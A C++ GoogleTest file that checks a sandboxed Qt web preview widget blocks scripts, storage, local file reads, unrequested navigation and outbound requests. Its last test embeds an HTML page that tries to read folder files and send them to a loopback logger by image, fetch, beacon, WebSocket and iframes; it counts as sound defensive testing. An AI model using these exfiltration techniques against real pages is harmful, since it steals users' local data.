#include "Platform/WebPreviewView.h"

#include "support/LoopbackHttpServer.h"
#include "support/TestSupport.h"

#include <gtest/gtest.h>

#include <QApplication>
#include <QDir>
#include <QImage>
#include <QMenu>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>

using testing_support::spinEventLoop;
using testing_support::waitUntil;
using testing_support::writeFile;

namespace {

// The web engine wants its settings before the application object, which the test main makes.
[[maybe_unused]] const bool prepared = [] {
    WebPreviewView::prepareApplication();
    return true;
}();

// A page that is one big link, so a click anywhere follows it.
QString pageWithLink(const QString &href, const QString &extra = {})
{
    return QStringLiteral("<!DOCTYPE html><title>links</title><a id=l href=\"%1\" %2 "
                          "style=\"display:block;width:100vw;height:100vh\">follow</a>")
        .arg(href, extra);
}

// A bound on waiting, not a speed check: a 2 MiB page on a busy two-core machine can take far
// longer to load than on an idle one.
constexpr int loadWaitMs = 90000;

class WebPreviewViewTest : public testing::Test
{
protected:
    WebPreviewViewTest()
    {
        view.setExternalOpener([this](const QUrl &url) { opened.append(url); });
        view.resize(400, 300);
        view.show();
    }

    // Shows HTML and waits for the load; returns its success.
    bool load(const QString &html, const QUrl &baseUrl = {})
    {
        QSignalSpy finished(&view, &QWebEngineView::loadFinished);
        view.setHtml(html, baseUrl);
        if (!finished.wait(loadWaitMs))
            return false;
        return finished.takeFirst().at(0).toBool();
    }

    void click(QPoint at)
    {
        ASSERT_NE(view.focusProxy(), nullptr);
        QTest::mouseClick(view.focusProxy(), Qt::LeftButton, {}, at);
    }

    // Clicks at AT until a link reaches the opener: a page just loaded may not be laid out
    // yet, and a click on nothing does nothing.
    bool clickUntilOpened(QPoint at)
    {
        for (int attempt = 0; attempt < 20 && opened.isEmpty(); ++attempt) {
            click(at);
            waitUntil([&] { return !opened.isEmpty(); }, 500);
        }
        return !opened.isEmpty();
    }

    WebPreviewView view;
    QList<QUrl> opened;
};

} // namespace

TEST_F(WebPreviewViewTest, ShowsHtmlWithScriptsOnlyWhenTurnedOn)
{
    EXPECT_FALSE(view.isJavaScriptEnabled());
    const QString html = QStringLiteral(
        "<!DOCTYPE html><title>before</title><script>document.title = 'after';</script>");
    for (const bool javaScript : {false, true}) {
        SCOPED_TRACE(javaScript ? "JavaScript on" : "JavaScript off");
        view.setJavaScriptEnabled(javaScript);
        ASSERT_TRUE(load(html));
        EXPECT_TRUE(waitUntil([&] { return !view.title().isEmpty(); }));
        if (javaScript)
            EXPECT_TRUE(waitUntil([&] { return view.title() == u"after"; }));
        else
            EXPECT_EQ(view.title(), u"before");
    }
}

TEST_F(WebPreviewViewTest, KeepsNoCookiesOrStorageEvenWithScripts)
{
    view.setJavaScriptEnabled(true);
    const QString html = QStringLiteral(
        "<!DOCTYPE html><title>-</title><script>"
        "document.cookie = 'k=v';"
        "let storage = 'none';"
        "try { localStorage.setItem('k', 'v'); storage = localStorage.getItem('k') || 'none'; }"
        "catch (e) { storage = 'refused'; }"
        "document.title = 'cookie:' + (document.cookie || 'none') + ' storage:' + storage;"
        "</script>");
    // An http base gives the page an origin that could hold cookies.
    ASSERT_TRUE(load(html, QUrl(QStringLiteral("http://127.0.0.1:9/"))));
    ASSERT_TRUE(waitUntil([&] { return view.title().startsWith(u"cookie:"); }));
    EXPECT_TRUE(view.title().startsWith(u"cookie:none storage:")) << qPrintable(view.title());
    EXPECT_FALSE(view.title().endsWith(u"storage:v")) << qPrintable(view.title());
}

TEST_F(WebPreviewViewTest, ReachesFilesBesideTheDocumentOnlyWhenTurnedOn)
{
    QTemporaryDir folder;
    const QByteArray png
        = QByteArray::fromBase64("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwH"
                                 "wAFBQIAX8jx0gAAAABJRU5ErkJggg==");
    ASSERT_TRUE(writeFile(folder.filePath(QStringLiteral("picture.png")), png));
    const QUrl base = QUrl::fromLocalFile(folder.filePath(QStringLiteral("notes.md")));
    const QString html = QStringLiteral(
        "<!DOCTYPE html><title>-</title><img src=\"picture.png\" "
        "onload=\"document.title='loaded'\" onerror=\"document.title='blocked'\">");
    view.setJavaScriptEnabled(true);
    EXPECT_FALSE(view.isLocalFileAccessEnabled());
    for (const bool access : {false, true}) {
        SCOPED_TRACE(access ? "file access on" : "file access off");
        view.setLocalFileAccessEnabled(access);
        ASSERT_TRUE(load(html, base));
        ASSERT_TRUE(
            waitUntil([&] { return view.title() == u"loaded" || view.title() == u"blocked"; }));
        EXPECT_EQ(view.title(), access ? u"loaded" : u"blocked");
    }
}

TEST_F(WebPreviewViewTest, HandsFollowedLinksToTheBrowser)
{
    const struct
    {
        const char *name;
        QString extra;
    } links[] = {{"a plain link", {}}, {"a link to a new window", QStringLiteral("target=_blank")}};
    for (const auto &link : links) {
        SCOPED_TRACE(link.name);
        opened.clear();
        const QUrl target(QStringLiteral("http://127.0.0.1:9/followed"));
        ASSERT_TRUE(load(pageWithLink(target.toString(), link.extra)));
        const QUrl shown = view.url();
        ASSERT_TRUE(clickUntilOpened(QPoint(200, 150)));
        spinEventLoop(200);
        EXPECT_EQ(opened.first(), target);
        for (const QUrl &url : std::as_const(opened))
            EXPECT_EQ(url, target);
        // The preview stays where it was.
        spinEventLoop(200);
        EXPECT_EQ(view.url(), shown);
        EXPECT_EQ(view.title(), u"links");
    }
}

TEST_F(WebPreviewViewTest, RefusesNavigationsNobodyFollowed)
{
    view.setJavaScriptEnabled(true);
    const struct
    {
        const char *name;
        QString html;
    } pages[] = {
        {"a script",
         QStringLiteral("<title>stay</title>"
                        "<script>location.href = 'http://127.0.0.1:9/script';</script>")},
        {"a refresh",
         QStringLiteral("<title>stay</title>"
                        "<meta http-equiv=refresh content=\"0;url=http://127.0.0.1:9/meta\">")},
    };
    for (const auto &page : pages) {
        SCOPED_TRACE(page.name);
        // The refused navigation may end the load as failed; the content stays all the same.
        QSignalSpy finished(&view, &QWebEngineView::loadFinished);
        view.setHtml(page.html);
        ASSERT_TRUE(finished.wait(loadWaitMs));
        const QUrl shown = view.url();
        EXPECT_EQ(shown.scheme(), u"data");
        spinEventLoop(500);
        EXPECT_EQ(view.url(), shown);
        EXPECT_EQ(view.title(), u"stay");
    }
    EXPECT_TRUE(opened.isEmpty());
}

TEST_F(WebPreviewViewTest, OffersOnlyCopyingInItsContextMenu)
{
    ASSERT_TRUE(load(pageWithLink(QStringLiteral("http://127.0.0.1:9/menu"))));
    auto visibleMenu = []() -> QMenu * {
        for (QWidget *widget : QApplication::topLevelWidgets()) {
            if (auto *menu = qobject_cast<QMenu *>(widget); menu && menu->isVisible())
                return menu;
        }
        return nullptr;
    };
    for (int attempt = 0; attempt < 20 && !visibleMenu(); ++attempt) {
        QTest::mouseClick(view.focusProxy(), Qt::RightButton, {}, QPoint(200, 150));
        waitUntil([&] { return visibleMenu() != nullptr; }, 500);
    }
    QMenu *menu = visibleMenu();
    ASSERT_NE(menu, nullptr);
    const QList<QAction *> expected = {view.pageAction(QWebEnginePage::Copy),
                                       view.pageAction(QWebEnginePage::CopyLinkToClipboard),
                                       view.pageAction(QWebEnginePage::SelectAll)};
    EXPECT_EQ(menu->actions(), expected);
    menu->close();
    EXPECT_TRUE(opened.isEmpty());
}

TEST_F(WebPreviewViewTest, NeverHandsOnLinksOutsideTheWeb)
{
    // A followed file link must not start whatever program opens that file. The web link
    // below it shows that clicks land: had the file link gone out, it would come first.
    const QUrl web(QStringLiteral("http://127.0.0.1:9/web"));
    ASSERT_TRUE(load(
        QStringLiteral(
            "<!DOCTYPE html><title>links</title><style>a{display:block;width:100vw;height:50vh}"
            "body{margin:0}</style><a href=\"file:///etc/hostname\">file</a><a href=\"%1\">web</a>")
            .arg(web.toString())));
    const QUrl shown = view.url();
    spinEventLoop(300);
    click(QPoint(200, 60));
    spinEventLoop(300);
    ASSERT_TRUE(clickUntilOpened(QPoint(200, 240)));
    EXPECT_EQ(opened.first(), web);
    EXPECT_EQ(view.url(), shown);
    opened.clear();

    EXPECT_FALSE(view.openExternally(QUrl(QStringLiteral("brindlex://json?input=1"))));
    EXPECT_FALSE(view.openExternally(QUrl(QStringLiteral("javascript:alert(1)"))));
    EXPECT_TRUE(view.openExternally(QUrl(QStringLiteral("mailto:someone@example.org"))));
    EXPECT_EQ(opened.size(), 1);
}

TEST_F(WebPreviewViewTest, ShowsANoticeForContentBeyondTheEngineLimit)
{
    // The engine takes a data URL of at most 2 MiB: a 29-character prefix plus the
    // percent-encoded UTF-8, where "a" stays one byte and "<" takes three.
    const qsizetype room = 2 * 1024 * 1024 - 29;
    EXPECT_TRUE(WebPreviewView::fitsInPreview(QString(room, u'a')));
    EXPECT_FALSE(WebPreviewView::fitsInPreview(QString(room + 1, u'a')));
    EXPECT_TRUE(WebPreviewView::fitsInPreview(QString(room / 3, u'<')));
    EXPECT_FALSE(WebPreviewView::fitsInPreview(QString(room / 3 + 1, u'<')));

    // The largest that fits really loads.
    const QString head = QStringLiteral("<title>big</title>");
    const qsizetype headRoom = head.toUtf8().toPercentEncoding().size();
    ASSERT_TRUE(load(head + QString(room - headRoom, u'a')));
    EXPECT_EQ(view.title(), u"big");

    // One byte more shows the notice instead of a blank page.
    QSignalSpy finished(&view, &QWebEngineView::loadFinished);
    EXPECT_FALSE(view.setHtml(head + QString(room - headRoom + 1, u'a')));
    ASSERT_TRUE(finished.wait(loadWaitMs));
    EXPECT_TRUE(finished.takeFirst().at(0).toBool());
    EXPECT_NE(view.title(), u"big");
}

namespace {

// Shows HTML served from FOLDER with scripts on and waits until the page's title is settled on
// one of its final values.
QString servedTitle(WebPreviewView &view, const QString &html, const QString &folder, const QStringList &finals)
{
    view.setJavaScriptEnabled(true);
    view.setServedHtml(html, folder, QStringLiteral("index.html"));
    waitUntil([&] { return finals.contains(view.title()); }, loadWaitMs);
    return view.title();
}

} // namespace

TEST_F(WebPreviewViewTest, ServesTheDocumentsFolderAsResourcesOnly)
{
    QTemporaryDir root;
    const QString site = root.filePath(QStringLiteral("site"));
    ASSERT_TRUE(QDir().mkpath(site + QStringLiteral("/img")));
    QImage image(4, 3, QImage::Format_RGB32);
    image.fill(Qt::red);
    ASSERT_TRUE(image.save(site + QStringLiteral("/img/pic.png")));
    ASSERT_TRUE(writeFile(site + QStringLiteral("/data.txt"), "local data"));
    ASSERT_TRUE(writeFile(root.filePath(QStringLiteral("secret.txt")), "secret"));
    image.save(root.filePath(QStringLiteral("outside.png")));

    // A relative image loads, and the page's script runs.
    EXPECT_EQ(servedTitle(view,
                          QStringLiteral("<title>start</title><img src=\"img/pic.png\" "
                                         "onload=\"document.title='image ' + this.naturalWidth\" "
                                         "onerror=\"document.title='no image'\">"),
                          site, {QStringLiteral("image 4"), QStringLiteral("no image")}),
              QStringLiteral("image 4"));
    // Nothing above the folder is reachable, even with "..".
    EXPECT_EQ(servedTitle(view,
                          QStringLiteral("<img src=\"../outside.png\" onload=\"document.title='loaded'\" "
                                         "onerror=\"document.title='refused'\">"),
                          site, {QStringLiteral("loaded"), QStringLiteral("refused")}),
              QStringLiteral("refused"));
    // Script requests reach no local file: not the folder's, not a file: address.
    const QString fetching = QStringLiteral(
        "<script>fetch(%1).then(r => r.text()).then(t => document.title = 'read ' + t,"
        " () => document.title = 'blocked');</script>");
    const QStringList outcomes {QStringLiteral("blocked"), QStringLiteral("read local data"),
                                QStringLiteral("read secret")};
    EXPECT_EQ(servedTitle(view, fetching.arg(QStringLiteral("'data.txt'")), site, outcomes), QStringLiteral("blocked"));
    EXPECT_EQ(servedTitle(view, fetching.arg(u'\'' + QUrl::fromLocalFile(root.filePath(QStringLiteral("secret.txt"))).toString() + u'\''),
                          site, outcomes),
              QStringLiteral("blocked"));
    const QString xhr = QStringLiteral(
        "<script>var x = new XMLHttpRequest(); x.onload = () => document.title = 'read ' + x.responseText;"
        " x.onerror = () => document.title = 'blocked'; try { x.open('GET', 'data.txt'); x.send(); }"
        " catch (e) { document.title = 'blocked'; }</script>");
    EXPECT_EQ(servedTitle(view, xhr, site, outcomes), QStringLiteral("blocked"));
}

TEST_F(WebPreviewViewTest, ServesDocumentsBeyondTheDirectLoadLimit)
{
    const QString big = QStringLiteral("<title>x</title><p>") + QString(400000, QChar(0xE9))
        + QStringLiteral("</p><script>document.title = 'big ' + document.querySelector('p').textContent.length;</script>");
    EXPECT_FALSE(WebPreviewView::fitsInPreview(big));
    EXPECT_EQ(servedTitle(view, big, QString(), {QStringLiteral("big 400000")}), QStringLiteral("big 400000"));
    // Without a folder only the document itself is served.
    EXPECT_EQ(servedTitle(view,
                          QStringLiteral("<img src=\"index2.html\" onerror=\"document.title='none'\" "
                                         "onload=\"document.title='some'\">"),
                          QString(), {QStringLiteral("none"), QStringLiteral("some")}),
              QStringLiteral("none"));
}

TEST_F(WebPreviewViewTest, ServedPagesSendFollowedLinksToTheBrowser)
{
    view.setJavaScriptEnabled(true);
    QSignalSpy finished(&view, &QWebEngineView::loadFinished);
    view.setServedHtml(pageWithLink(QStringLiteral("https://example.org/next")), QString(), QStringLiteral("a.html"));
    ASSERT_TRUE(finished.wait(loadWaitMs));
    ASSERT_TRUE(clickUntilOpened(QPoint(100, 100)));
    EXPECT_EQ(opened.first(), QUrl(QStringLiteral("https://example.org/next")));
    EXPECT_EQ(view.url().scheme(), QString::fromLatin1(WebPreviewView::servedScheme()));
}

TEST_F(WebPreviewViewTest, ServedPagesShowTheirFolderButReadNoneOfItAndSendNothingOut)
{
    testing_support::LoopbackHttpServer logger;
    QTemporaryDir root;
    const QString site = root.filePath(QStringLiteral("site"));
    ASSERT_TRUE(QDir().mkpath(site + QStringLiteral("/sub")));
    ASSERT_TRUE(QDir().mkpath(site + QStringLiteral("/img")));
    QImage image(4, 3, QImage::Format_RGB32);
    image.fill(Qt::blue);
    ASSERT_TRUE(image.save(site + QStringLiteral("/img/pic.png")));
    ASSERT_TRUE(writeFile(site + QStringLiteral("/secret.txt"), "secret-beside"));
    ASSERT_TRUE(writeFile(site + QStringLiteral("/sub/deep.txt"), "secret-below"));
    // A valid script, were it run as one.
    ASSERT_TRUE(writeFile(site + QStringLiteral("/config.env"), "LEAK = \"secret-env\";"));
    ASSERT_TRUE(writeFile(site + QStringLiteral("/style.css"), "body { color: rgb(1, 2, 3); }"));
    ASSERT_TRUE(writeFile(site + QStringLiteral("/frame.html"),
                          "<script>parent.postMessage('frame up', '*');</script>"));
    ASSERT_TRUE(writeFile(site + QStringLiteral("/page.js"), "window.pageScript = 'ran';"));

    // The page tries every way it has to read a file of its folder, then sends what it got
    // (and a probe, even when it got nothing) to the logger by image, fetch, beacon and
    // WebSocket. What it can show is reported in its title.
    const QString html = QStringLiteral(R"(<!DOCTYPE html><title>start</title>
<link rel="stylesheet" href="style.css"><img id="pic" src="img/pic.png">
<script src="config.env"></script><script src="page.js"></script>
<iframe src="frame.html"></iframe>
<script>
function frameText(src) {
  return new Promise(done => {
    const frame = document.createElement('iframe');
    frame.onload = () => {
      let text = 'none';
      try { text = frame.contentDocument.body.textContent.trim() || 'none'; } catch (e) {}
      done(text);
    };
    frame.src = src;
    document.body.appendChild(frame);
    setTimeout(() => done('none'), 10000);
  });
}
const frameUp = new Promise(done => {
  addEventListener('message', event => { if (event.data === 'frame up') done('up'); });
  setTimeout(() => done('silent'), 10000);
});
addEventListener('load', async () => {
  const texts = [await frameText('secret.txt'), await frameText('sub/deep.txt')];
  let fetched = 'none';
  try { fetched = (await (await fetch('secret.txt', {mode: 'no-cors'})).text()) || 'none'; } catch (e) {}
  texts.push(fetched);
  const data = encodeURIComponent('probe,' + texts.join(','));
  const out = '%1';
  new Image().src = out + '/image?d=' + data;
  fetch(out + '/fetch?d=' + data, {mode: 'no-cors'}).catch(() => {});
  try { navigator.sendBeacon(out + '/beacon?d=' + data, data); } catch (e) {}
  try { new WebSocket(out.replace('http', 'ws') + '/socket?d=' + data); } catch (e) {}
  const sub = document.createElement('iframe');
  sub.src = out + '/frame?d=' + data;
  document.body.appendChild(sub);
  // Frames of the page's own making try too.
  const own = '<script>try { new WebSocket("' + out.replace('http', 'ws') + '/own-socket?d=' + data
    + '"); } catch (e) {} new Image().src = "' + out + '/own-image?d=' + data + '";<\/script>';
  for (const attribute of ['srcdoc', 'src']) {
    const frame = document.createElement('iframe');
    frame[attribute] = attribute === 'src' ? 'data:text/html,' + encodeURIComponent(own) : own;
    document.body.appendChild(frame);
  }
  document.title = 'done read:' + texts.join('|') + ' style:' + getComputedStyle(document.body).color
    + ' image:' + document.getElementById('pic').naturalWidth + ' frame:' + (await frameUp)
    + ' script:' + window.pageScript + ' env:' + typeof LEAK;
});
</script>)")
                             .arg(logger.baseUrl());
    view.setJavaScriptEnabled(true);
    view.setServedHtml(html, site, QStringLiteral("index.html"));
    ASSERT_TRUE(waitUntil([&] { return view.title().startsWith(u"done"); }, loadWaitMs)) << qPrintable(view.title());
    EXPECT_EQ(view.title().toStdString(), std::string("done read:none|none|none style:rgb(1, 2, 3) image:4 frame:up script:ran env:undefined"));
    // Time for anything sent to arrive.
    spinEventLoop(1500);
    const QList<testing_support::LoopbackHttpServer::Request> arrived = logger.requests();
    for (const auto &request : arrived)
        ADD_FAILURE() << "reached the logger: " << request.target.constData();
}
